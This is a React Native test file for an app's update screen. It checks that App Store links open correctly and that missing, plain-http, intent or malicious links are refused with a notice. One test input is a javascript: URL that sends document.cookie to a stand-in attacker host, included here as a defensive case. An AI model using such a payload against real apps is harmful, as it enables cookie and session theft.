import { createNativeStackNavigator } from '@react-navigation/native-stack'
import { fireEvent, screen, waitFor } from '@testing-library/react-native'
import * as Linking from 'expo-linking'

import type { MainStackParams } from '@/core/routes'
import { renderWithProviders } from '@/test'

import { UpdateScreen } from './UpdateScreen'

const Stack = createNativeStackNavigator<MainStackParams>()

const NOTICE =
  'Uygulama mağazasına yönlendirilemedi. Cihazınızdan uygulama mağzasına girerek güncellemeniz gerekmektedir'

function renderUpdate(url: string | undefined) {
  return renderWithProviders(
    <Stack.Navigator>
      <Stack.Screen name="UpdateScreen" component={UpdateScreen} initialParams={{ url }} />
    </Stack.Navigator>,
  )
}

describe('UpdateScreen', () => {
  it('opens the App Store link in the App Store app', async () => {
    renderUpdate('https://apps.apple.com/tr/app/quillmart/id6400000000')
    expect(screen.getByText('Güncelleme Mevcut')).toBeTruthy()

    fireEvent.press(screen.getByText('Şimdi Güncelle'))
    await waitFor(() => expect(Linking.openURL).toHaveBeenCalledWith('itms-apps://apps.apple.com/tr/app/quillmart/id6400000000'))
    expect(screen.queryByText(NOTICE)).toBeNull()
  })

  it.each([
    ['no store link', undefined],
    ['an empty store link', ''],
    ['a script in place of a store link', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
    ['a plain-http page', 'http://apps.example/quillmart'],
    ['an Android intent', 'intent://details?id=x#Intent;end'],
  ])('shows the notice instead of the button for %s, opening nothing', async (_name, url) => {
    renderUpdate(url)
    fireEvent.press(screen.getByText('Şimdi Güncelle'))

    expect(await screen.findByText(NOTICE)).toBeTruthy()
    expect(screen.queryByText('Şimdi Güncelle')).toBeNull()
    expect(Linking.openURL).not.toHaveBeenCalled()
  })

  it('shows the notice when the system cannot open the store', async () => {
    jest.mocked(Linking.openURL).mockRejectedValueOnce(new Error('no handler'))
    renderUpdate('https://apps.apple.com/tr/app/quillmart/id6400000000')
    fireEvent.press(screen.getByText('Şimdi Güncelle'))

    expect(await screen.findByText(NOTICE)).toBeTruthy()
  })
})
